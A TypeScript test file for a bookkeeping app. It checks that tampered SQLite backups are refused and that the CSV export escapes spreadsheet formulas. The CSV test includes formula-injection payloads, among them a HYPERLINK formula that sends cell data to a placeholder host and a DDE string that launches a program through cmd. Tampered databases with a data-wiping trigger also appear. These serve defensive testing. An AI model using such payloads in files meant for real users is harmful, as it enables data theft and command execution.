/*
 * Runs the backup path from file bytes to database and back: bytes are inspected, then restored or
 * refused, and the bills are also written out as CSV. Many of the refused files start as an export
 * of the live database that is opened as a copy, changed with SQL and exported again, so they
 * differ from a good file by that change. The tests share the global `dbInstance`, which the
 * `startEachTest` call in a group has to bring up before a test uses it. Counts and sums read
 * before and after an action show whether the live data moved.
 */
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { BackupFileError, describeBackup } from '../src/beans/backupFile';
import { BillBean } from '../src/beans/BillBean';
import { BillBookBean } from '../src/beans/BillBookBean';
import { dbInstance } from '../src/beans/database';
import { SCHEMA } from '../src/beans/schema';
import { buildBillCsv, CSV_HEADER, keptBackup, restoreBackup } from '../src/common/backupService';
import { unescapeCsvText } from '../src/common/csvText';
import { BillController } from '../src/controllers/BillController';
import { filesOf, type SqliteConnection } from '../src/platform/sqlite/types';
import { Get } from '../src/controllers/controllerRegistry';
import { settle, startEachTest } from './harness';

/**
 * Takes the month as 1 to 12 and shifts it for `Date`, so `at(2026, 3, 1)` is 1 March, at noon
 * local time unless an hour is given.
 */
const at = (y: number, m: number, d: number, h = 12, min = 0) => new Date(y, m - 1, d, h, min);
/**
 * `init` is spread last and overrides the defaults. The default amount matters to the checks
 * below: one untouched bill makes the sum -12.5, two make it -25.
 */
const bill = (init: Partial<BillBean>) =>
  new BillBean({ bid: 1, tid: 2, income: 2, amount: -12.5, billTime: at(2026, 3, 1), createTime: at(2026, 3, 1), modifyTime: at(2026, 3, 1), ...init });

/**
 * A function and not a constant, because the connection is read from `dbInstance` at the time of
 * the call; when this module loads, no test has started yet.
 */
const files = () => filesOf(dbInstance.connection);
const dao = () => dbInstance.backupDao;

/** A copy of the current database changed by `change`, as file bytes. */
async function variant(change: (copy: SqliteConnection) => Promise<unknown>): Promise<Uint8Array> {
  // The copy is a second connection over exported bytes, so `change` may drop or rename tables
  // without touching the data the test compares afterwards.
  const copy = await files().openCopy(await files().exportDatabase());
  await change(copy);
  // The export goes through the copy's own connection and so has to come before `close`.
  const bytes = await filesOf(copy).exportDatabase();
  await copy.close();
  return bytes;
}

/**
 * Relies on `SCHEMA[0]` being the definition of the bill table and containing exactly this column
 * text. If the text no longer matched, `replace` would return the SQL unchanged, the table would
 * be whole, and the case expecting a refusal would fail.
 */
async function withoutRemarkColumn(copy: SqliteConnection) {
  await copy.execute('DROP TABLE bill_record');
  await copy.execute(SCHEMA[0].replace(', `remark` TEXT', ''));
}

/** The bill table defined anew by `define` from the app's definition, its rows kept where it takes them. */
const billTableAs = (define: (sql: string) => string, keepRows = true) => async (copy: SqliteConnection) => {
  // Renaming frees the name for the new definition while the rows wait in the old table. They are
  // copied by position, so `define` may alter a column's type but not the number of columns. A
  // definition that refuses rows, such as CHECK(0), needs `keepRows` false, or the copying itself
  // would fail.
  await copy.execute('ALTER TABLE bill_record RENAME TO old_bills');
  await copy.execute(define(SCHEMA[0]));
  if (keepRows) await copy.execute('INSERT INTO bill_record SELECT * FROM old_bills');
  await copy.execute('DROP TABLE old_bills');
};

/**
 * Gives one row of book count, bill count and sum of amounts over all books, for example [1, 1,
 * -12.5]. Without bills the sum is null, not 0.
 */
const totals = async () =>
  (await dbInstance.connection.select('SELECT (SELECT count(*) FROM bill_book), (SELECT count(*) FROM bill_record), (SELECT sum(amount) FROM bill_record)')).rows[0];

describe('checking a backup file before it may replace the data', () => {
  startEachTest();

  // Each case has a name, a maker of the bytes and the expected message, where a string has to
  // occur in the error's message and a pattern has to match it. The makers are functions because
  // this list is built while tests are being collected, before there is a database to export.
  const cases: [string, () => Promise<Uint8Array>, RegExp | string][] = [
    ['a text file', async () => new TextEncoder().encode('账本,日期,类型\n默认账本,2026-03-01 12:00,支出\n'.repeat(40)), '所选文件不是 SQLite 数据库，无法恢复'],
    ['an empty file', async () => new Uint8Array(0), '所选文件不是 SQLite 数据库，无法恢复'],
    ['a truncated database', async () => {
      // Cutting the end leaves the file header whole, so the bytes still pass for SQLite and must
      // be reported as damaged, unlike the text file above.
      const good = await files().exportDatabase();
      return good.slice(0, good.length - 4096);
    }, '备份文件已损坏，无法恢复'],
    ['a database with a damaged page', async () => {
      // The first 4096 bytes, with the header, stay as they were; the end of the filled range is
      // exclusive, so 4096 bytes are overwritten.
      const bytes = await files().exportDatabase();
      bytes.fill(0x5a, 4096, 8192); // the second page: a table's root
      return bytes;
    }, '备份文件已损坏，无法恢复'],
    ['a database of another schema version', () => variant((c) => c.execute('PRAGMA user_version = 2')), '备份文件的数据版本为 2，本应用只能恢复版本 1，无法恢复'],
    ['a database without a version', () => variant((c) => c.execute('PRAGMA user_version = 0')), '备份文件的数据版本为 0，本应用只能恢复版本 1，无法恢复'],
    ['a database without the notes table', () => variant((c) => c.execute('DROP TABLE note')), '备份文件缺少数据表 note，无法恢复'],
    ['a database with a missing column', () => variant(withoutRemarkColumn), '备份文件的数据表 bill_record 缺少列 remark，无法恢复'],
    ['a database with a trigger', () => variant((c) => c.execute('CREATE TRIGGER wipe AFTER INSERT ON bill_record BEGIN DELETE FROM bill_book; END')), /触发器或视图/],
    // a bill table that refuses every new bill: each save would fail once it is the app's
    ['a bill table with CHECK(0)', () => variant(billTableAs((sql) => sql.replace(/\)$/, ', CHECK(0))'), false)), '备份文件的数据表 bill_record 与本应用的定义不同，无法恢复'],
    ['a bill table with a column of another type', () => variant(billTableAs((sql) => sql.replace('`amount` REAL', '`amount` TEXT'))), '备份文件的数据表 bill_record 与本应用的定义不同，无法恢复'],
    ['a bill table with a column more', () => variant((c) => c.execute('ALTER TABLE bill_record ADD COLUMN extra TEXT')), '备份文件的数据表 bill_record 与本应用的定义不同，无法恢复'],
    ['a book table without AUTOINCREMENT', () => variant(async (c) => {
      // The new table is left empty, so the books are gone as well as the keyword, yet the message
      // has to name the difference in definition.
      await c.execute('DROP TABLE bill_book');
      await c.execute(SCHEMA[1].replace(' AUTOINCREMENT', ''));
    }), '备份文件的数据表 bill_book 与本应用的定义不同，无法恢复'],
    ['a database with a table of its own', () => variant(async (c) => {
      await c.execute('CREATE TABLE spy (what TEXT)');
      await c.execute("INSERT INTO spy VALUES ('x')");
    }), '备份文件含有本应用不会创建的数据表 spy，无法恢复'],
    ['a trash table of its own making', () => variant(async (c) => {
      // Unlike `spy` above, this name is one the app uses itself, so the answer is that the
      // definition differs and not that the table is unknown.
      await c.execute('DROP TABLE trash_note');
      await c.execute('CREATE TABLE trash_note (nid INTEGER PRIMARY KEY, content TEXT CHECK (0))');
    }), '备份文件的数据表 trash_note 与本应用的定义不同，无法恢复'],
    ['a unique index', () => variant((c) => c.execute('CREATE UNIQUE INDEX one_bill_a_book ON bill_record (bid)')), '备份文件含有本应用不会创建的索引 one_bill_a_book，无法恢复'],
    ['an index on an expression', () => variant((c) => c.execute('CREATE INDEX by_size ON bill_record (abs(amount))')), '备份文件含有本应用不会创建的索引 by_size，无法恢复'],
    ['a partial index', () => variant((c) => c.execute('CREATE INDEX big ON bill_record (amount) WHERE amount < -100')), '备份文件含有本应用不会创建的索引 big，无法恢复'],
  ];

  it.each(cases)('refuses %s, and the current data stays as it was', async (_name, make, message) => {
    // Stored before `make` runs, so files exported from the live database contain a bill, and the
    // comparison at the end has a row it could lose.
    await dbInstance.billDao.insertRecord(bill({ remark: '早饭' }));
    const bytes = await make();
    const before = await totals();
    // One assertion checks the error's class and the next its message, so the same bytes are
    // inspected twice, and then given to the restore, which must refuse them itself even if nobody
    // inspected them first.
    await expect(dao().inspect(bytes)).rejects.toThrow(BackupFileError);
    await expect(dao().inspect(bytes)).rejects.toThrow(message);
    await expect(restoreBackup(bytes)).rejects.toThrow(message);
    expect(await totals()).toEqual(before);
    // A refused file must not leave a kept copy behind either: the copy belongs to a restore that
    // replaces something.
    expect(await keptBackup()).toBeUndefined();
  });

  it('accepts the tables written with other quotes and spacing, and indexes other than the app\'s', async () => {
    await dbInstance.billDao.insertRecord(bill({ remark: '早饭' }));
    const bytes = await variant(async (c) => {
      // The columns stay the same while backticks become double quotes and each comma gains a line
      // break, so a check comparing the raw SQL text would wrongly refuse this file.
      await billTableAs((sql) => sql.replaceAll('`', '"').replaceAll(', ', ',\n  '))(c);
      // the indexes the app makes (those of keys and unique columns go with their tables)
      for (const [index] of (await c.select("SELECT name FROM sqlite_master WHERE type = 'index' AND sql IS NOT NULL")).rows) await c.execute(`DROP INDEX "${String(index)}"`);
      // This index is neither unique nor partial and uses plain columns, which sets it apart from
      // the three refused above; a collation on a column is accepted.
      await c.execute('CREATE INDEX by_remark ON bill_record (remark COLLATE NOCASE, billTime)');
    });
    expect(await dao().inspect(bytes)).toMatchObject({ books: 1, bills: 1 });
    await restoreBackup(bytes);
    expect(await totals()).toEqual([1, 1, -12.5]);
    // the app's own indexes are made again, and saving still works
    await dbInstance.billDao.insertRecord(bill({ remark: '午饭' }));
    expect(await totals()).toEqual([1, 2, -25]);
  });

  it('accepts a file from before the app had tables of its own beside the five, and makes them', async () => {
    await dbInstance.billDao.insertRecord(bill({ remark: '早饭' }));
    const bytes = await variant(async (c) => {
      // Selects whatever lies beyond the five listed tables. `sqlite_sequence` is left out of the
      // selection because SQLite does not let its own table be dropped.
      const own = (await c.select("SELECT name FROM sqlite_master WHERE type = 'table' AND name NOT IN ('bill_record', 'bill_book', 'bill_type', 'note', 'secure', 'sqlite_sequence')")).rows;
      for (const [table] of own) await c.execute(`DROP TABLE "${String(table)}"`);
    });
    await restoreBackup(bytes);
    expect(await totals()).toEqual([1, 1, -12.5]);
    const deleted = await dbInstance.billDao.deleteRecord((await dbInstance.billDao.findAllRecords())[0]);
    expect(deleted).toBeGreaterThan(0);
  });

  it('accepts a good file and says what it holds', async () => {
    await dbInstance.bookDao.insertBook(new BillBookBean({ name: '旅行', icon: 'book2', createTime: at(2026, 1, 1) }));
    // The later bill is inserted first, so the last bill time has to come from the greatest
    // `billTime` and not from the newest row.
    await dbInstance.billDao.insertRecord(bill({ billTime: at(2026, 12, 1, 23, 59) }));
    await dbInstance.billDao.insertRecord(bill({ billTime: at(2026, 2, 1) }));
    const summary = await dao().inspect(await files().exportDatabase());
    expect(summary).toEqual({ books: 2, bills: 2, lastBillTime: at(2026, 12, 1, 23, 59) });
    expect(describeBackup(summary)).toBe('2 个账本，2 条账单，最后一笔 2026-12-01');
    // Counts are grouped by thousands, 1204 becoming 1,204, and the time of day is dropped. With
    // no last bill time, as in the next check, the final clause is left out.
    expect(describeBackup({ books: 3, bills: 1204, lastBillTime: at(2026, 12, 1) })).toBe('3 个账本，1,204 条账单，最后一笔 2026-12-01');
    expect(describeBackup({ books: 1, bills: 0 })).toBe('1 个账本，0 条账单');
  });
});

describe('restoring a backup', () => {
  startEachTest();

  it('replaces every table, keeps what it replaced, and the kept copy brings it back', async () => {
    const travel = await dbInstance.bookDao.insertBook(new BillBookBean({ name: '旅行', icon: 'book2', createTime: at(2026, 1, 1) }));
    await dbInstance.billDao.insertRecord(bill({ bid: travel, amount: -100 }));
    // Taken here, the backup holds two books and one bill of -100; the edits below leave one book
    // and one bill of -7. The two states differ in books and in sum, so neither can pass for the
    // other.
    const backup = await files().exportDatabase();
    const backedUp = await totals();

    // Later the user deletes the travel book and books something else, then restores.
    const controller = Get.find(BillController);
    await dbInstance.connection.execute('DELETE FROM bill_book WHERE bid = ?', [travel]);
    await dbInstance.connection.execute('DELETE FROM bill_record');
    await dbInstance.billDao.insertRecord(bill({ amount: -7 }));
    const later = await totals();

    const seen: string[] = [];
    // Subscribed just before the restore and released after `settle`, so earlier edits are less
    // likely to be counted and late notices are still heard. Comparing sets ignores order and
    // repeats.
    const sub = dbInstance.tableChanges.subscribe((t) => seen.push(t));
    expect(await restoreBackup(backup, at(2026, 4, 2, 9, 30))).toMatchObject({ books: 2, bills: 1 });
    await settle();
    sub.unsubscribe();
    expect(await totals()).toEqual(backedUp);
    expect(new Set(seen)).toEqual(new Set(['bill_book', 'bill_type', 'bill_record', 'note']));

    const kept = await keptBackup();
    // The restore returned the summary of the file that came in, two books; the kept copy
    // describes the data that went out, one book. The date handed to `restoreBackup` comes back as
    // `savedAt`.
    expect(kept).toMatchObject({ summary: { books: 1, bills: 1 }, savedAt: at(2026, 4, 2, 9, 30) });

    // The current book is one the restored data has no more after undoing.
    controller.setCurrentBookId(travel);
    // Undoing is an ordinary restore of the kept bytes, so they have to pass the same checks as a
    // file chosen by the user.
    await restoreBackup(kept!.bytes);
    expect(await totals()).toEqual(later);
    // Polled because the controller falls back to book 1 some time after the restore has resolved.
    await expect.poll(() => controller.currentBookId).toBe(1);
  });

  it('keeps the current book when the restored data has it', async () => {
    const travel = await dbInstance.bookDao.insertBook(new BillBookBean({ name: '旅行', icon: 'book2', createTime: at(2026, 1, 1) }));
    Get.find(BillController).setCurrentBookId(travel);
    await restoreBackup(await files().exportDatabase());
    // Gives a mistaken fallback time to happen; checked at once, the id could still look right.
    await settle();
    expect(Get.find(BillController).currentBookId).toBe(travel);
  });
});

describe('exporting the bills as CSV', () => {
  startEachTest();

  it('writes one row per bill of every book, oldest first, and remarks survive a parse', async () => {
    const travel = await dbInstance.bookDao.insertBook(new BillBookBean({ name: '旅行, 2026', icon: 'book2', createTime: at(2026, 1, 1) }));
    // Holds a comma, double quotes and a line break, the characters that force a CSV field to be
    // quoted.
    const tricky = '午饭, 和 "老王"\n第二行';
    // Inserted as 2, 1 and 3 March and expected as 1, 2 and 3 March, so the order comes from the
    // bill time.
    await dbInstance.billDao.insertRecord(bill({ bid: travel, tid: 3, amount: -35.5, billTime: at(2026, 3, 2, 8, 5), remark: tricky }));
    await dbInstance.billDao.insertRecord(bill({ tid: 67, income: 1, amount: 8000, billTime: at(2026, 3, 1, 9, 0) }));
    await dbInstance.billDao.insertRecord(bill({ tid: 1, amount: -0.1, billTime: at(2026, 3, 3, 23, 59) }));

    const csv = await buildBillCsv();
    expect(csv.startsWith('\uFEFF账本,日期,')).toBe(true);
    // `slice(1)` removes the byte order mark, which could otherwise end up as part of the first
    // header.
    const parsed = Papa.parse<string[]>(csv.slice(1), { skipEmptyLines: true });
    expect(parsed.errors).toEqual([]);
    // Amounts lose their sign and get two decimals, -35.5 becoming 35.50, since the type column
    // already tells expense from income. The last bill sits directly on a parent category, so its
    // subcategory field is empty.
    expect(parsed.data).toEqual([
      CSV_HEADER,
      ['默认账本', '2026-03-01 09:00', '收入', '职业收入', '工资', '8000.00', ''],
      ['旅行, 2026', '2026-03-02 08:05', '支出', '日常餐饮', '中餐', '35.50', tricky],
      ['默认账本', '2026-03-03 23:59', '支出', '日常餐饮', '', '0.10', ''],
    ]);
  });

  it('writes text a spreadsheet would run as a formula as plain text, which reads back as typed; amounts stay numbers', async () => {
    // Covers the leading characters =, +, -, @, tab and carriage return. The last two entries
    // start with an apostrophe of their own and must be escaped too, or reading back would strip a
    // character the user typed.
    const hostile = [
      '=HYPERLINK("http://example.invalid/?q="&A1, "点我")',
      "=cmd|' /C calc'!A0",
      '+1+1',
      '-2-3',
      '@SUM(A1:A9)',
      '\t=1+1',
      '\r=1+1',
      '=1+1\n第二行',
      "'=1+1",
      "'已加引号",
    ];
    // Here the formula characters are absent or not in first place, so these texts must come out
    // without an added apostrophe.
    const plain = ['早饭', ' =有空格在前', '1+1=2', 'a@b.com', ''];
    const book = await dbInstance.bookDao.insertBook(new BillBookBean({ name: '=1+2', icon: 'book2', createTime: at(2026, 1, 1) }));
    const remarks = [...hostile, ...plain];
    // The index becomes the minute of the bill time, so the export, oldest first, keeps the rows
    // in step with `remarks`. It also sets the amount: index 0 gives -1.5, written as 1.50. The
    // first bill goes into the book whose name looks like a formula.
    for (const [i, remark] of remarks.entries()) {
      await dbInstance.billDao.insertRecord(bill({ bid: i === 0 ? book : 1, amount: -(i + 1.5), billTime: at(2026, 3, 1, 8, i), remark }));
    }

    const parsed = Papa.parse<string[]>((await buildBillCsv()).slice(1), { skipEmptyLines: true });
    expect(parsed.errors).toEqual([]);
    const rows = parsed.data.slice(1);
    expect(rows).toHaveLength(remarks.length);
    // no raw cell starts the way a formula does
    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
    expect(rows.map((r) => unescapeCsvText(r[6]))).toEqual(remarks);
    // The apostrophe has to be there for exactly the hostile texts: a missing one and a needless
    // one both fail.
    expect(rows.map((r) => r[6].startsWith("'"))).toEqual(remarks.map((r) => hostile.includes(r)));
    expect(unescapeCsvText(rows[0][0])).toBe('=1+2');
    // the amount column is a plain number for every expense
    expect(rows.map((r) => r[5])).toEqual(remarks.map((_, i) => (i + 1.5).toFixed(2)));
    for (const r of rows) expect(Number.isFinite(Number(r[5]))).toBe(true);
  });
});
